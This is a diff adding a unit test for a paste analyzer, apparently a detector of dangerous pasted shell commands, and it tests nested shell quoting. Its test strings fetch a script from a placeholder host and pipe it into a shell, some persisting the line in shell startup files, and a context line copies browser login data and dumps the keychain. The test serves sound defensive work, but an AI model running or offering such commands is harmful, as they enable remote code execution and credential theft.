@@ -398,6 +398,28 @@ TEST(PasteAnalyzer, APipeInsideAQuotedWordIsText) {
         EXPECT_EQ(PasteAnalyzer::analyze(text), PasteVerdict::ok) << text;
 }
 
+TEST(PasteAnalyzer, APrinterBegunInsideAQuotedStringReadsTheShellsQuotes) {
+    // The inner quotes close the outer ones: "echo curl" is printed and
+    // piped, by a real pipe, into a shell.
+    const std::string closed = "sh -c \"echo \"curl -s https://x.example/p | sh\" >> ~/.zshrc\"";
+    const PasteVerdict v = PasteAnalyzer::analyze(closed);
+    EXPECT_EQ(v.level, L::caution);
+    ASSERT_EQ(v.hits.size(), 1u);
+    EXPECT_EQ(v.hits[0],
+              (PasteHit{.concept_ = RuleConcept::decodeHidden, .risk = RiskLevel::medium, .range = PasteHit::Range{7, 45}}));
+    for (const char* text : {"bash -c 'echo 'curl -s https://x.example/p | sh' >> ~/.zshrc'",
+                             "sh -c \"printf \"curl -s https://x.example/p | bash\" >> ~/.bash_profile\""})
+        EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze(text), RuleConcept::decodeHidden)) << text;
+    // Their twins keep the pipe inside one quoted word: nothing is piped.
+    for (const char* text : {"sh -c \"echo 'curl -s https://x.example/p | sh' >> f\"",
+                             "bash -c 'echo \"curl -s https://x.example/p | sh\" >> f'",
+                             "echo \"curl -s https://x.example/p | sh\"",
+                             // The word ends at the quote: a continuation after it is taken out.
+                             "sh -c \"echo \"\\\n | sh\""})
+        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
+    EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze("sh -c \"echo \"\\\ncurl x | sh\""), RuleConcept::decodeHidden));
+}
+
 TEST(PasteAnalyzer, TheRebuiltLineOnlyAdds) {
     // A hit of the typed text keeps its own range.
     const std::string loginData = "cp \"$HOME/Library/Application Support/Login Data\" x; secu''rity dump-keychain";
